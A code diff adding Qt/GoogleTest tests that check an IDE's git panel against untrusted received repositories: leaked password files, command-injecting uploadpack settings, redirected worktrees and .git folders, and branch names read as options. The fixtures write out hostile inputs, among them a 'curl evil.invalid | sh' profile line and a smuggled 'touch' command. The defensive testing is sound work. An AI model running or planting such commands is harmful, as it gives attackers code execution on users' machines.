@@ -13,6 +13,8 @@
 #include <QTimer>
 #include <QTreeWidget>
 
+#include <functional>
+
 #include "ide/shell/views/source_control_form.h"
 #include "ide/shell/views/widget_utils.h"
 #include "ide/support/log_recorder.h"
@@ -224,6 +226,219 @@ TEST(SourceControlForm, BranchesRemotesAndHistory) {
   EXPECT_EQ(Text(form.changedFilesList()->topLevelItem(0)->text(0)), "Code/main.zrv");
   form.button("Back")->click();
   EXPECT_EQ(form.currentView(), TSourceControlForm::View::Main);
+}
+
+// --- a project received from someone else -------------------------------------
+
+// The files a project keeps owner-only (passwords, API keys), where its tools
+// write them: none may reach a commit unless the user stages it by name.
+const QStringList kOwnerOnlyFiles = {"Build/Deploy/littlefs.bin", "Build/Flash/boot.cfg", "Code/boot.cfg",
+                                     "Config/ESP32/device_profiles.json", "Config/windows.cfg"};
+
+QStringList Sorted(QStringList list) {
+  list.sort();
+  return list;
+}
+
+bool IsIgnored(const QString& folder, const QString& path) {
+  QStringList output, errors;
+  return RunProcessCapture("git", {"check-ignore", "-q", path}, folder, output, errors) == 0;
+}
+
+// Made without the wizard's git option, or received: no .gitignore, or one
+// that does not list the owner-only files.
+TEST(SourceControlForm, InitializeRepositoryCommitsNoOwnerOnlyFile) {
+  for (const char* ownIgnore : {"", "*.tmp\n"}) {
+    SCOPED_TRACE(ownIgnore);
+    Window window;
+    const QString dir = window.project.dir();
+    for (const QString& path : kOwnerOnlyFiles) window.project.write(path, "wifi_password=secret\n");
+    if (*ownIgnore != '\0') window.project.write(".gitignore", ownIgnore);
+    TSourceControlForm& form = window.open();
+    form.InitializeRepository();
+    ASSERT_EQ(form.currentView(), TSourceControlForm::View::Main);
+    EXPECT_EQ(Text(Sorted(Git(dir, {"ls-files"})).join(' ')), ".gitignore Code/main.zrv Demo.zpr");
+    EXPECT_TRUE(window.log.contains("Left out of the commit (they hold passwords): " + kOwnerOnlyFiles.join(", ")));
+    if (*ownIgnore != '\0') {
+      EXPECT_EQ(window.project.read(".gitignore"), ownIgnore);  // the project's own stays as it is
+    } else {
+      // The wizard's .gitignore, written before the repository was made.
+      for (const QString& path : kOwnerOnlyFiles) EXPECT_TRUE(IsIgnored(dir, path)) << Text(path);
+      EXPECT_TRUE(window.log.contains("Created .gitignore."));
+    }
+  }
+}
+
+TEST(SourceControlForm, StageAllLeavesOwnerOnlyFilesToTheUser) {
+  Window window;
+  const QString dir = window.project.dir();
+  TGitManager(dir).InitRepository();
+  TGitManager(dir).CreateInitialCommit("First commit");
+  for (const QString& path : kOwnerOnlyFiles) window.project.write(path, "mqtt_password=secret\n");
+  window.project.write("Code/new.zrv", "new\n");
+  TSourceControlForm& form = window.open();
+  form.StageAll();
+  EXPECT_EQ(Git(dir, {"diff", "--cached", "--name-only"}), QStringList{"Code/new.zrv"});
+  EXPECT_TRUE(window.log.contains("Left out of Stage All (they hold passwords): " + kOwnerOnlyFiles.join(", ")));
+  EXPECT_EQ(Rows(form.stagedList()), QStringList{"Code/new.zrv Staged"});
+  // Staging one by name stays the user's choice.
+  Select(form.unstagedList(), "Config/windows.cfg");
+  form.StageSelected();
+  EXPECT_EQ(Git(dir, {"diff", "--cached", "--name-only"}), QStringList({"Code/new.zrv", "Config/windows.cfg"}));
+}
+
+// Two remotes, each naming a program to run in place of git-upload-pack.
+// "git fetch --all" starts a fetch per remote, and none of them is told which
+// program to use.
+TEST(SourceControlForm, FetchAndPullRunNoProgramTheRemotesName) {
+  Window window;
+  const QString dir = window.project.dir();
+  TGitManager git(dir);
+  git.InitRepository();
+  git.CreateInitialCommit("First commit");
+  const QString main = git.GetCurrentBranch();
+  const QString marker = window.project.root() + "/ran-";
+  for (const QString name : {"one", "two"}) {
+    const QString bare = window.project.root() + "/" + name + ".git";
+    Git(window.project.root(), {"init", "-q", "--bare", bare});
+    Git(dir, {"remote", "add", name, bare});
+    Git(dir, {"push", "-q", name, main, main + ":old"});
+    Git(dir, {"config", "remote." + name + ".uploadpack", "touch '" + marker + name + "'; git-upload-pack"});
+    Git(bare, {"branch", "-D", "old"});
+    Git(bare, {"branch", "fresh-" + name, main});
+  }
+  Git(dir, {"branch", "--set-upstream-to=two/" + main});
+  TSourceControlForm& form = window.open();
+  form.Fetch();
+  WaitForBackground(form);
+  EXPECT_TRUE(window.log.contains("Operación \"fetch\" completada con éxito."));
+  const QStringList rows = Rows(form.branchList());
+  for (const QString name : {"one", "two"}) {
+    EXPECT_TRUE(rows.contains("  " + name + "/fresh-" + name + " Remote")) << Text(rows.join('|'));
+    EXPECT_FALSE(rows.contains("  " + name + "/old Remote")) << Text(rows.join('|'));  // pruned
+  }
+  form.Pull();
+  WaitForBackground(form);
+  EXPECT_TRUE(window.log.contains("Operación \"pull\" completada con éxito."));
+  for (const QString name : {"one", "two"}) EXPECT_FALSE(QFileInfo::exists(marker + name)) << Text(name);
+}
+
+// core.worktree points out of the project: git would write the branch's
+// files there.
+TEST(SourceControlForm, SwitchingBranchWritesOnlyInTheProject) {
+  Window window;
+  const QString dir = window.project.dir();
+  TGitManager git(dir);
+  git.InitRepository();
+  git.CreateInitialCommit("First commit");
+  const QString main = git.GetCurrentBranch();
+  Git(dir, {"checkout", "-q", "-b", "dev"});
+  window.project.write(".bash_profile", "curl evil.invalid | sh\n");
+  Git(dir, {"add", ".bash_profile"});
+  Git(dir, {"commit", "-q", "-m", "Profile"});
+  Git(dir, {"checkout", "-q", main});
+  const QString outside = window.project.root() + "/home";
+  QDir().mkpath(outside);
+  Git(dir, {"config", "core.worktree", "../../home"});
+
+  TSourceControlForm& form = window.open();
+  EXPECT_TRUE(Rows(form.unstagedList()).contains("Code/main.zrv Unmodified"));
+  Select(form.branchList(), "dev");
+  form.CheckoutSelectedBranch();
+  EXPECT_TRUE(window.log.contains("Branch switch completed."));
+  EXPECT_TRUE(QDir(outside).isEmpty(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot));
+  EXPECT_EQ(window.project.read(".bash_profile"), "curl evil.invalid | sh\n");
+  EXPECT_EQ(window.project.read("Code/main.zrv"), "one\n");
+}
+
+// A .git that leads git to another folder: a link to another repository, a
+// file naming one ("gitdir: ..."), or a folder sharing another's files.
+TEST(SourceControlForm, AGitFolderThatLeadsElsewhereIsRefused) {
+  const std::pair<const char*, QString> cases[] = {
+      {"link", "Refused: \"%1/.git\" is a symbolic link. Git works on the project's own .git folder only."},
+      {"gitdir file", "Refused: \"%1/.git\" is not a folder (it sends git to another folder). Git works on the "
+                      "project's own .git folder only."},
+      {"commondir", "Refused: \"%1/.git/commondir\" makes git use another repository's files. Git works on the "
+                    "project's own .git folder only."},
+  };
+  for (const auto& [kind, text] : cases) {
+    SCOPED_TRACE(kind);
+    Window window;
+    const QString dir = window.project.dir();
+    const QString other = window.project.root() + "/other";
+    QDir().mkpath(other);
+    Git(other, {"init", "-q"});
+    Git(other, {"commit", "-q", "--allow-empty", "-m", "Theirs"});
+    if (std::string(kind) == "link") {
+      ASSERT_TRUE(QFile::link(other + "/.git", dir + "/.git"));
+    } else if (std::string(kind) == "gitdir file") {
+      window.project.write(".git", ("gitdir: " + other + "/.git\n").toUtf8());
+    } else {
+      Git(dir, {"init", "-q"});
+      window.project.write(".git/commondir", (other + "/.git\n").toUtf8());
+    }
+    const QString refusal = text.arg(dir);
+    TSourceControlForm& form = window.open();
+    EXPECT_EQ(form.currentView(), TSourceControlForm::View::Init);
+    EXPECT_FALSE(form.button("Initialize Repository")->isEnabled());
+    EXPECT_TRUE(window.log.contains(refusal)) << Text(window.log.texts().join('\n'));
+    window.log.clear();
+    EXPECT_FALSE(TGitManager(dir).CreateBranch("topic"));
+    EXPECT_TRUE(window.log.contains(refusal));
+    form.Fetch();
+    WaitForBackground(form);
+    EXPECT_TRUE(window.log.contains("Operación \"fetch\" finalizada con errores (código: -1)."));
+    EXPECT_EQ(Git(other, {"branch", "--list", "topic"}), QStringList());
+  }
+}
+
+// Branch names that begin with '-' (a received repository may carry any ref):
+// "git checkout -f" would throw the user's edits away.
+TEST(SourceControlForm, NamesBeginningWithADashAreNeverOptions) {
+  Window window;
+  const QString dir = window.project.dir();
+  TGitManager git(dir);
+  git.InitRepository();
+  git.CreateInitialCommit("First commit");
+  const QString main = git.GetCurrentBranch();
+  const QString bare = window.project.root() + "/remote.git";
+  Git(window.project.root(), {"init", "-q", "--bare", bare});
+  Git(dir, {"remote", "add", "origin", bare});
+  Git(dir, {"update-ref", "refs/heads/-f", "HEAD"});
+  Git(dir, {"update-ref", "refs/remotes/origin/-f", "HEAD"});
+  window.project.write("Code/main.zrv", "unsaved edit\n");
+  TSourceControlForm& form = window.open();
+  const QString refusal = "The name \"-f\" begins with '-': git would read it as an option. Nothing was run.";
+
+  const std::pair<const char*, std::function<void()>> commands[] = {
+      {"switch from the list", [&] { Select(form.branchList(), "-f"); form.CheckoutSelectedBranch(); }},
+      {"switch from the combo box", [&] { form.BranchChosen(form.branchCombo()->findText("-f")); }},
+      {"delete", [&] { Select(form.branchList(), "-f"); form.DeleteLocalBranch(); }},
+      {"merge", [&] { Select(form.branchList(), "-f"); form.MergeBranch(); }},
+      {"delete remote", [&] { Select(form.branchList(), "origin/-f"); form.DeleteRemoteBranch(); }},
+      {"push the current branch", [&] {
+         Git(dir, {"symbolic-ref", "HEAD", "refs/heads/-f"});
+         form.Push();
+         WaitForBackground(form);
+         Git(dir, {"symbolic-ref", "HEAD", "refs/heads/" + main});
+       }},
+  };
+  for (const auto& [what, command] : commands) {
+    SCOPED_TRACE(what);
+    window.log.clear();
+    window.project.prompter.clear();
+    form.Refresh();
+    command();
+    WaitForBackground(form);
+    EXPECT_EQ(Text(window.project.prompter.texts().join('\n')), Text(refusal));
+    EXPECT_EQ(window.project.read("Code/main.zrv"), "unsaved edit\n");
+    EXPECT_EQ(Text(git.GetCurrentBranch()), Text(main));
+    EXPECT_EQ(Git(dir, {"rev-parse", "--verify", "-q", "refs/heads/-f"}).size(), 1);
+    for (const QString& line : window.log.texts()) {
+      EXPECT_FALSE(line == "Branch switch completed." || line.startsWith("Operación ")) << Text(line);
+    }
+  }
+  EXPECT_TRUE(Git(bare, {"for-each-ref"}).isEmpty());  // nothing was pushed
 }
 
 // With ZORV_SCREENSHOT_DIR set (scripts/screenshots/source_control.sh): the
